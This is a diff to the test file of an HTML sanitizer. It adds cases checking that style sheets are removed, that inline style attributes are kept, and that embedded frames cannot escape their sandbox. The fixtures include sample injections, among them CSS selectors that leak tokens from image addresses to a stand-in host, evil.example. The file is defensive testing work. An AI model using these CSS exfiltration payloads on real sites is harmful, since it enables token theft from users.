@@ -27,6 +27,8 @@ describe('CoreSiteHtmlSanitizer', () => {
     ['a frame with inline content', '<iframe srcdoc="&lt;script&gt;parent.hacked = 1&lt;/script&gt;"></iframe>', '[srcdoc]'],
     ['a base address', '<base href="https://evil.example/">', 'base'],
     ['an SVG script', '<svg><script>window.hacked = 1</script></svg>', 'script'],
+    ['a style sheet that reads addresses', '<style>img[src*="token=a"] { background: url(https://evil.example/a) }</style><p>x</p>', 'style'],
+    ['a style sheet inside SVG', '<svg><style>img[src*="token=b"] { fill: url(https://evil.example/b) }</style></svg>', 'style'],
   ])('removes %s', (_label, html, selector) => {
     expect(sanitize(html).querySelector(selector)).toBeNull();
   });
@@ -63,6 +65,17 @@ describe('CoreSiteHtmlSanitizer', () => {
     expect(element.querySelector('#site')?.getAttribute('src')).toBe('https://school.example/lumora/h5p/embed.php?url=x');
     expect(element.querySelector('#app')?.getAttribute('sandbox')).toBe(CORE_APP_ORIGIN_FRAME_SANDBOX);
     expect(element.querySelector('#blank')?.getAttribute('sandbox')).toBe(CORE_APP_ORIGIN_FRAME_SANDBOX);
+  });
+
+  it('keeps style attributes, which select nothing', () => {
+    expect(sanitize('<p style="color: red">x</p>').querySelector('p')?.getAttribute('style')).toBe('color: red');
+  });
+
+  it('never lets a site frame open windows outside its sandbox', () => {
+    const sandbox = sanitize('<iframe src="https://video.example/embed/1"></iframe>').querySelector('iframe')?.getAttribute('sandbox') ?? '';
+
+    expect(sandbox.split(' ')).not.toContain('allow-popups-to-escape-sandbox');
+    expect(sandbox.split(' ')).not.toContain('allow-top-navigation');
   });
 
   it('keeps no form at all when the text belongs to no site', () => {
